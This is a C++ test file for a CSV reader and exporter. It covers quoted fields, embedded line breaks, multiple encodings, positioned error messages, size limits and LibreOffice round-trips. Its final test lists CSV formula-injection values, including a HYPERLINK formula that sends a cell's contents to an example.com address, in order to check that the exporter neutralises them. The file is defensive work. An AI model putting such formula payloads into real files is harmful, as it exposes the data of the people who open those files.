// Quoted fields of CSV files: as the program's own export writes them and as
// LibreOffice saves them, and the files whose quotes hold no value.
#include "platform/sheets/csv_reader.h"
#include "platform/sheets/sheet.h"

#include "support/csv_encodings.h"
#include "support/docx_fixture.h"
#include "support/sheet_reading.h"
#include "support/user_text.h"

#include <QFile>
#include <QStringDecoder>
#include <QTemporaryDir>

#include <gtest/gtest.h>

namespace {

using Rows = std::vector<QStringList>;

// Awkward values for the writer: separators, quotes and line breaks in every
// place, spaces the reader must keep, texts a spreadsheet would take for a
// formula or a number, a long text and characters of four bytes.
std::vector<std::string> awkward_values()
{
    std::string long_text;
    while (long_text.size() < 5000) long_text += "a,\"b\"\r\nc\n";
    long_text.resize(5000);
    return {"a,b", "含\"引号\"", "\"",   "\"\"",   "\"开头", "结尾\"", "(1)Φ10(+0.1,-0.1)",
            ",",   "x\r\ny",     "x\ny", "\r\n",   "末尾\r", "\n",     " 前后空格 ",
            "  ",  "=1+1",       "007",  "\t制表", "😀𠀀中",  "",       long_text};
}

// A table of the values: a row each, the value in the first column (where it
// holds more than spaces, since such a line holds no record), in the second
// and in the last, beside a plain cell.
sheet::Table awkward_table()
{
    sheet::Table t;
    t.columns = 4;
    t.cells = {"序号", "名称,规格", "\"备注\"", "值"};
    int n = 0;
    for (const std::string& v : awkward_values()) {
        const bool blank = v.find_first_not_of(' ') == std::string::npos;
        t.cells.insert(t.cells.end(), {blank ? std::to_string(++n) : v, v, "中", v});
    }
    return t;
}

QStringList row_of(const sheet::Table& t, int r)
{
    QStringList row;
    for (int c = 0; c < t.columns; ++c) row << QString::fromStdString(t.at(r, c));
    return row;
}

// The cells of g that differ from the table's, its header included.
int wrong_cells(const sheet_grid::Grid& g, const sheet::Table& t)
{
    int wrong = 0;
    for (int c = 0; c < t.columns; ++c) wrong += g.header.value(c) != QString::fromStdString(t.at(0, c));
    for (int r = 1; r < t.rows(); ++r)
        for (int c = 0; c < t.columns; ++c)
            wrong += r - 1 >= g.rows.size() || g.rows.at(r - 1, c) != QString::fromStdString(t.at(r, c));
    return wrong;
}

void expect_read_back(const sheet_grid::Grid& g, const sheet::Table& t)
{
    ASSERT_TRUE(g.ok()) << g.error.toStdString();
    EXPECT_EQ(wrong_cells(g, t), 0);
    EXPECT_EQ(g.header, row_of(t, 0));
    ASSERT_EQ(g.rows.size(), t.rows() - 1);
    for (int r = 1; r < t.rows(); ++r) EXPECT_EQ(g.rows[r - 1], row_of(t, r)) << "row " << r;
}

// A field that begins with a quote is read to its closing quote, quotes
// doubled inside; any other field reads as it stands.
TEST(CsvQuotedFields, AFieldThatBeginsWithAQuoteIsReadToItsClosingQuote)
{
    const struct Case {
        const char* what;
        QString text;
        QStringList header;
        Rows rows;
    } cases[] = {
        {"a comma inside", QStringLiteral("a,b\r\n\"1,5\",q\r\n"), {"a", "b"}, {{"1,5", "q"}}},
        {"doubled quotes",
         QStringLiteral("a,b\r\n\"含\"\"引号\"\"\",\"\"\"\"\r\n"),
         {"a", "b"},
         {{"含\"引号\"", "\""}}},
        {"empty quotes", QStringLiteral("a,b\r\n1,\"\"\r\n"), {"a", "b"}, {{"1", ""}}},
        {"quotes inside an unquoted field stay",
         QStringLiteral("a,b\r\n1\"2, \"3\"\r\n"),
         {"a", "b"},
         {{"1\"2", " \"3\""}}},
        {"a quoted header",
         QStringLiteral("\"名称,规格\",\"b\r\nc\"\r\n1,2\r\n"),
         {"名称,规格", "b\r\nc"},
         {{"1", "2"}}},
        {"line breaks inside, CR LF lines",
         QStringLiteral("a,b\r\n\"x\r\ny\",\"1\n2\"\r\n3,z\r\n"),
         {"a", "b"},
         {{"x\r\ny", "1\n2"}, {"3", "z"}}},
        {"a CR LF inside makes no CR LF lines",
         QStringLiteral("a,b\n\"x\r\ny\",1\n2,z\n"),
         {"a", "b"},
         {{"x\r\ny", "1"}, {"2", "z"}}},
        {"a quoted first value of spaces holds no record",
         QStringLiteral("a,b\r\n\"  \",x\r\n\"\",y\r\n\" 1\",z\r\n"),
         {"a", "b"},
         {{" 1", "z"}}},
        {"the last record without a line break", QStringLiteral("a,b\r\n1,\"x,y\""), {"a", "b"}, {{"1", "x,y"}}},
        {"extra quoted fields widen the table",
         QStringLiteral("a\r\n1,\"x\r\ny\",z\r\n2\r\n"),
         {"a", "", ""},
         {{"1", "x\r\ny", "z"}, {"2", "", ""}}},
        {"a line break inside quotes ends no header", QStringLiteral("\"a\r\nb\""), {}, {}},
        {"a quoted value ended by a CR alone",
         QStringLiteral("a,b\r\"x\ry\",\"1\"\r\"\"\r"),
         {"a", "b"},
         {{"x\ry", "1"}}},
    };
    for (const Case& k : cases)
        for (const auto& e : csv_encodings::kAll) {
            SCOPED_TRACE(std::string(k.what) + " (" + e.name + ")");
            const sheet_grid::Grid g = csv_reader::read_bytes(e.encode(k.text), QStringLiteral("t.csv"));
            EXPECT_TRUE(g.ok()) << g.error.toStdString();
            EXPECT_EQ(g.header, k.header);
            EXPECT_EQ(g.rows.lists(), k.rows);
        }
}

// A quoted value still open at the end of the file, or followed by more than
// a comma or a line break, holds no value the reader could trust: the file
// is refused at the line and field where it begins. Lines count every line
// break of the file, those inside quotes too.
TEST(CsvQuotedFields, AnOpenQuoteOrTextAfterAClosingQuoteIsRefusedWithItsPlace)
{
    const QString open = QStringLiteral("以双引号开始的值缺少结束的双引号");
    const QString stray = QStringLiteral("双引号括起的值之后、下一个逗号之前还有字符");
    const struct Case {
        const char* what;
        QString text;
        QString expected;  // the error after the file's name
    } cases[] = {
        {"open in a record", QStringLiteral("a,b\r\n1,\"x\r\n2,y\r\n"), QStringLiteral("，第2行第2列：") + open},
        {"open in the header", QStringLiteral("\"a,b\r\n1\r\n"), QStringLiteral("，第1行第1列：") + open},
        {"open after values over several lines", QStringLiteral("a\r\n\"x\r\ny\"\r\n\"z"),
         QStringLiteral("，第4行第1列：") + open},
        {"open, LF lines", QStringLiteral("a\n1\n\"x\n"), QStringLiteral("，第3行第1列：") + open},
        {"open in a line without a first value", QStringLiteral("a,b\r\n ,\"x\r\n"),
         QStringLiteral("，第2行第2列：") + open},
        {"open in a field past the header's", QStringLiteral("a\r\n1,\"x"), QStringLiteral("，第2行第2列：") + open},
        {"a letter after the closing quote", QStringLiteral("a,b\r\n\"ab\"c,d\r\n"),
         QStringLiteral("，第2行第1列：") + stray},
        {"a space after the closing quote", QStringLiteral("a,b\r\n1,\"ab\" \r\n"),
         QStringLiteral("，第2行第2列：") + stray},
        {"a text after a doubled quote", QStringLiteral("\"a\"\"\"b\"\r\n"), QStringLiteral("，第1行第1列：") + stray},
        {"open after lines of CR alone", QStringLiteral("a\r1\r\n\r\"x\ry"), QStringLiteral("，第4行第1列：") + open},
        {"a tab after the closing quote", QStringLiteral("a\n\"x\"\ty\n"), QStringLiteral("，第2行第1列：") + stray},
        {"after a value whose quotes hold every kind of break", QStringLiteral("a\r\"\r\n\n\r\"\r\"y\"z"),
         QStringLiteral("，第6行第1列：") + stray},
    };
    for (const Case& k : cases)
        for (const auto& e : csv_encodings::kAll) {
            SCOPED_TRACE(std::string(k.what) + " (" + e.name + ")");
            const sheet_grid::Grid g = csv_reader::read_bytes(e.encode(k.text), QStringLiteral("导入.csv"));
            EXPECT_EQ(g.error, QStringLiteral("文件“导入.csv”") + k.expected);
            EXPECT_TRUE(user_text::latin_words(g.error).isEmpty()) << g.error.toStdString();
            EXPECT_TRUE(g.header.isEmpty() && g.rows.empty());
        }
    // Bytes that are no text are placed by the same fields.
    const struct {
        const char* what;
        QByteArray bytes;
        QString expected;
    } bad_bytes[] = {
        {"after a quoted comma", csv_encodings::gb18030(QStringLiteral("a,b,c\r\n\"x,y\",")) + "\xFF\r\n",
         QStringLiteral("，第2行第2列：第14个字节（0xFF）不是GB18030文字")},
        {"after a quoted line break", csv_encodings::gb18030(QStringLiteral("a,b\r\n\"x\r\ny\",")) + "\xFF\r\n",
         QStringLiteral("，第3行第2列：第13个字节（0xFF）不是GB18030文字")},
    };
    for (const auto& k : bad_bytes)
        EXPECT_EQ(csv_reader::read_bytes(k.bytes, QStringLiteral("导入.csv")).error,
                  QStringLiteral("文件“导入.csv”") + k.expected)
            << k.what;
}

// The table's records and columns are counted before a cell is made, by the
// same fields: line breaks and commas inside quotes count for nothing, and a
// file whose values hold them reads whole, over the runs it is decoded in.
TEST(CsvQuotedFields, TheLimitsCountRecordsAndFieldsNotWhatQuotesHold)
{
    const QString breaks = QStringLiteral("\r\n").repeated(100);
    const qint64 records = sheet_grid::kMaxRows / 100 + 1;  // holding more line breaks than a table has rows
    QString many_breaks = QStringLiteral("a\r\n");
    for (qint64 i = 0; i < records; ++i) many_breaks += QLatin1Char('"') + breaks + QStringLiteral("\"\r\n");
    QString too_many = QStringLiteral("a\r\n");
    for (qint64 i = 0; i < sheet_grid::kMaxRows; ++i) too_many += QStringLiteral("\"x\r\ny\"\r\n");
    const QString commas =
        QLatin1Char('"') + QString(sheet_grid::kMaxColumns, QLatin1Char(',')) + QStringLiteral("\"\r\n1\r\n");
    for (const auto& e : csv_encodings::kAll) {
        SCOPED_TRACE(e.name);
        const sheet_grid::Grid g = csv_reader::read_bytes(e.encode(many_breaks), QStringLiteral("大.csv"));
        ASSERT_TRUE(g.ok()) << g.error.toStdString();
        ASSERT_EQ(g.rows.size(), records);
        qint64 wrong = 0;
        for (qsizetype r = 0; r < g.rows.size(); ++r) wrong += g.rows.at(r, 0) != breaks;
        EXPECT_EQ(wrong, 0);

        EXPECT_EQ(csv_reader::read_bytes(e.encode(too_many), QStringLiteral("大.csv")).error,
                  QStringLiteral("文件“大.csv”：") + sheet_grid::too_long(sheet_grid::kMaxRows + 1));
        const sheet_grid::Grid wide = csv_reader::read_bytes(e.encode(commas), QStringLiteral("大.csv"));
        ASSERT_TRUE(wide.ok()) << wide.error.toStdString();
        EXPECT_EQ(wide.header, QStringList{QString(sheet_grid::kMaxColumns, QLatin1Char(','))});
        EXPECT_EQ(wide.rows.lists(), (Rows{{"1"}}));
    }
}

// The export's CSV reads back cell for cell: as it writes it (GB18030, CR LF
// lines), and as the same text in the other encodings.
TEST(CsvQuotedFields, TheExportReadsBackCellForCellInEveryEncoding)
{
    const sheet::Table t = awkward_table();
    const QByteArray written = sheet::encode_csv(t);
    {
        SCOPED_TRACE("as written");
        expect_read_back(csv_reader::read_bytes(written, QStringLiteral("导出.csv")), t);
    }
    const QString text = QStringDecoder("GB18030")(written);
    for (const auto& e : csv_encodings::kAll) {
        SCOPED_TRACE(e.name);
        expect_read_back(csv_reader::read_bytes(e.encode(text), QStringLiteral("导出.csv")), t);
    }
}

// The same values saved by LibreOffice from a workbook of the export, which
// ends its lines in LF alone: as it quotes by default (in UTF-8), and with
// every text quoted (in GB18030). A line break in a workbook's cell reaches
// it as LF alone (XML reads CR LF so), and so the CSV holds it.
TEST(CsvQuotedFields, ACsvTheOfficeProgramSavesReadsBackCellForCell)
{
    if (docx::Office::program().isEmpty()) GTEST_SKIP() << "soffice is not installed";
    QTemporaryDir dir;
    const QString xlsx = dir.filePath(QStringLiteral("导出.xlsx"));
    sheet::Table t = awkward_table();
    ASSERT_TRUE(sheet::write_xlsx(xlsx, QStringLiteral("顾客名称"), t).saved);
    for (std::string& cell : t.cells)
        for (std::size_t at; (at = cell.find("\r\n")) != std::string::npos;) cell.erase(at, 1);
    const struct {
        const char* what;
        const char* options;
        QByteArray quoted;  // how a cell of text only is written
    } saved[] = {{"UTF-8", "44,34,76", "中,"}, {"GB18030, every text quoted", "44,34,85,1,,0,true", "\"\xD6\xD0\","}};
    for (const auto& s : saved) {
        SCOPED_TRACE(s.what);
        const QByteArray csv = sheet_reading::office_csv(xlsx, QString::fromLatin1(s.options));
        ASSERT_TRUE(csv.contains("\"a,b\"") && csv.contains(s.quoted)) << csv.left(200).toStdString();
        ASSERT_FALSE(csv.contains("\r\n"));
        expect_read_back(csv_reader::read_bytes(csv, QStringLiteral("导出.csv")), t);
    }
}

// Values a spreadsheet program would run, as names and remarks of a list: the
// export writes them so that LibreOffice shows them as text, and the import
// reads them back as they were. A "'" that another program wrote before such
// a value is read away too, one of them only.
TEST(CsvFormulaGuard, AnExportRunsNothingInTheOfficeProgramAndImportsBackAsItWas)
{
    sheet::Table t;
    t.columns = 3;
    t.cells = {"序号", "名称", "备注"};
    const std::vector<std::string> hostile = {"=HYPERLINK(\"http://example.com/?x=\"&A1,\"点我\")",
                                              "=1+2",
                                              "+1+2",
                                              "-1+2",
                                              "@SUM(1,2)",
                                              "\t=1+2",
                                              "\r=1+2",
                                              "'=1+2",
                                              "-5",
                                              "+3.2"};
    int n = 0;
    for (const std::string& v : hostile) t.cells.insert(t.cells.end(), {std::to_string(++n), v, "中" + v});
    const QByteArray written = sheet::encode_csv(t);
    expect_read_back(csv_reader::read_bytes(written, QStringLiteral("导出.csv")), t);

    const struct {
        const char* in_file;
        const char* read;
    } foreign[] = {{"'=1", "=1"}, {"'+1", "+1"}, {"'-x", "-x"}, {"'@x", "@x"},   {"''=1", "'=1"},
                   {"'1", "'1"},  {"'x", "'x"},  {"'", "'"},    {"a'=1", "a'=1"}};
    for (const auto& f : foreign) {
        const sheet_grid::Grid g = csv_reader::read_bytes(QByteArray("a,b\r\n1,") + f.in_file + "\r\n", QString());
        ASSERT_TRUE(g.ok()) << g.error.toStdString();
        EXPECT_EQ(g.rows.at(0, 1), QString::fromUtf8(f.read)) << f.in_file;
    }

    if (docx::Office::program().isEmpty()) GTEST_SKIP() << "soffice is not installed";
    QTemporaryDir dir;
    const QString csv = dir.filePath(QStringLiteral("export.csv"));
    ASSERT_EQ(sheet::write_file(csv, written), QString());
    // Flat XML: a cell the program took for a formula carries its formula there.
    const QString fods = docx::Office::convert(csv, QStringLiteral("fods"), dir.path());
    ASSERT_FALSE(fods.isEmpty());
    QFile sheet(fods);
    ASSERT_TRUE(sheet.open(QIODevice::ReadOnly));
    const QByteArray content = sheet.readAll();
    EXPECT_FALSE(content.contains("table:formula")) << content.toStdString();
    EXPECT_TRUE(content.contains("HYPERLINK"));
}

}  // namespace
